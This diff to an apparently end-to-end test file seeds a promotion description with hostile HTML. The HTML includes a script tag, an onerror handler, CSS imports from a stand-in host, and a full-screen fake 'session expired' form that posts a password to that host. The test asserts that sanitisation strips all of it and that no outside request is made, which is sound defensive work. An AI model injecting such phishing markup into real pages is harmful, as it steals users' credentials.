@@ -214,13 +214,24 @@ describe('promotions', () => {
   it('lists newest first, opens one in its modal, and its links go outside the app', async () => {
     await world.seed('estados/PR/londrina/anuncios/zz-e2e', {
       titulo: 'Noite do Chope Especial',
-      descricao: '<p>Veja <a href="https://example.com/promo?x=1">o site</a>.</p><script>window.__pwned = 1</script><img src="x" onerror="window.__pwned = 2">',
+      descricao:
+        '<p>Veja <a href="https://example.com/promo?x=1">o site</a>.</p><script>window.__pwned = 1</script><img src="x" onerror="window.__pwned = 2">' +
+        // a look-alike "session expired" form over the whole screen, posting the password elsewhere
+        '<style>@import url("https://fora.example/x.css"); .modal-anuncio__titulo { display: none }</style>' +
+        '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" class="ion-page" id="app">' +
+        '<form action="https://fora.example/roubo" method="post"><p>Sessão expirada</p><input name="senha" type="password">' +
+        '<select name="x"><option>a</option></select><textarea name="y"></textarea><button type="submit">Entrar</button></form></div>' +
+        '<svg><style>@import url("https://fora.example/y.css");</style></svg>',
       img: `${world.url}/img/fallback_image_large.png`,
       date: Date.now() + 10 * 86400000,
       local: { nome: 'Boteco de Teste', categoria: 2 },
     });
     const { account, phone } = await signedInPhone(LONDRINA);
     const { page } = phone;
+    const outsideRequests: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('fora.example')) outsideRequests.push(r.url());
+    });
     await ready(phone);
     await page.getByRole('button', { name: 'Promoções' }).click();
     await expect.poll(() => page.evaluate(() => location.pathname)).toBe('/anuncio/true');
@@ -236,7 +247,11 @@ describe('promotions', () => {
     await modal.locator('.modal-anuncio__titulo').getByText('Noite do Chope Especial').waitFor();
     const html = await modal.locator('.modal-anuncio__descricao').innerHTML();
     expect(html).not.toMatch(/<script|onerror/i);
+    expect(html).not.toMatch(/<form|<input|<select|<textarea|<button|<style|<svg|style=|class=|id=|@import|fora\.example/i);
+    // the text stays, harmless
+    expect(await modal.locator('.modal-anuncio__descricao').innerText()).toContain('Sessão expirada');
     expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
+    expect(outsideRequests).toEqual([]);
     await expect.poll(() => world.read(`estados/PR/londrina/anuncios/zz-e2e/cliques/${account.uid}`)).toEqual(expect.any(Number));
 
     // Answered here: the browser reaches no outside address.
